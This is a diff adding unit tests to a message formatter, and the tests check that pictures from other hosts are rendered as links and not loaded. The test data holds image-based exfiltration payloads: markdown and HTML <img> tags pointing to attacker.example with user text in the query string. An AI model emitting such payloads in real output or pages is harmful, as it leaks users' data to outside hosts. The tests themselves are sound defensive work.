@@ -139,3 +139,30 @@ describe('formatMessage with hostile message text, rendered in the page', () => 
     expect(html).toContain('<table>');
   });
 });
+
+describe('formatMessage with pictures from other hosts', () => {
+  it.each([
+    ['a markdown picture', '![](https://attacker.example/?d=what%20I%20wrote)'],
+    ['a raw picture', '<img src="https://attacker.example/?d=what%20I%20wrote" alt="x">'],
+    ['a picture inside a code fence', '```<img src="https://attacker.example/?d=what%20I%20wrote">```'],
+  ])('shows %s as a link with its address, never as a picture', async (_name, text) => {
+    const { html, text: shown } = await render(text);
+    expect(html).not.toContain('<img');
+    expect(html).toContain('href="https://attacker.example/?d=what%20I%20wrote"');
+    expect(shown).toContain('https://attacker.example/?d=what%20I%20wrote');
+  });
+
+  it.each([
+    ['an address of another scheme', '<img src="ftp://files.example/a.png">t'],
+    ['no address', '<img alt="x">t'],
+  ])('drops a picture with %s', async (_name, text) => {
+    expect((await render(text)).html).toBe('t');
+  });
+
+  it.each([
+    ['the file storage', '<img src="https://firebasestorage.googleapis.com/v0/b/bucket/o/a.png?alt=media" alt="a">'],
+    ['an inline raster picture', '<img src="data:image/png;base64,iVBORw0KGgo=" alt="dot">'],
+  ])('keeps a picture from %s', async (_name, text) => {
+    expect((await render(text)).html).toBe(text);
+  });
+});
